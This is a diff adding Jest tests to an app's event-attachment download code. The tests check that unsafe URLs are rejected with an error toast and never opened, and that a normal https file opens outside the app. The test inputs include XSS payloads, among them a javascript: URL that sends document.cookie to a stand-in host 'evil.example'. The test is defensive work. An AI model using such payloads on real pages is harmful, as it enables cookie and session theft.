@@ -4,10 +4,13 @@ import { getPendingConfirmations, offLineModeHelpers, requestStackPromises } fro
 import { requestPendenciesCount } from '@/modules/pendencies/state';
 import { settle, waitFor } from '@/modules/session/state/testing';
 import { apiCatalogue } from '@/services/api/catalogue';
+import { linkPlatform } from '@/services/linking/platform';
 import type { AppStore, RootState } from '@/store';
 import { backend } from '@/testing/backend';
 import { signedInStoresPerTest } from '@/testing/signedInStores';
-import { confirmEvent, EventsTypes, requestEvents, requestSearchEvents, updateActiveMonth } from './index';
+import { confirmEvent, EventsTypes, requestDownloadFile, requestEvents, requestSearchEvents, updateActiveMonth } from './index';
+
+jest.mock('@/services/linking/platform', () => ({ linkPlatform: { open: jest.fn(async () => undefined) } }));
 
 const USER = '100';
 const STUDENT = '10';
@@ -196,4 +199,27 @@ test('the month change empties the list only for another month', () => {
   expect(ids(store.getState())).toEqual(['1']);
   store.dispatch(updateActiveMonth({ activeMonth: (store.getState().events.activeMonth + 1) % 12 }));
   expect(ids(store.getState())).toEqual([]);
+});
+
+describe('attachments', () => {
+  beforeEach(() => (linkPlatform.open as jest.Mock).mockClear());
+
+  test.each(['javascript:fetch("//evil.example/"+document.cookie)', 'javascript%3Aalert(1)', 'data:text/html,<script>alert(1)</script>'])(
+    'a download of %s that fails never falls back to opening it, and the family is told the link is unsafe',
+    async (url) => {
+      const store = signedInStore();
+      store.dispatch(requestDownloadFile({ url, type: 'application/pdf' }));
+      const state = await waitFor(store, (current) => current.toast.isVisible && current.events.downloadingList.length === 0);
+      expect(state.toast).toMatchObject({ value: 'common:link_unsafe', variant: 'error' });
+      expect(linkPlatform.open).not.toHaveBeenCalled();
+    },
+  );
+
+  test('a web file that cannot be saved here opens outside the app instead', async () => {
+    const store = signedInStore();
+    const url = 'https://files.school.example/circular.pdf';
+    store.dispatch(requestDownloadFile({ url, type: 'application/pdf' }));
+    await waitFor(store, (current) => current.toast.isVisible);
+    expect(linkPlatform.open).toHaveBeenCalledWith(url);
+  });
 });
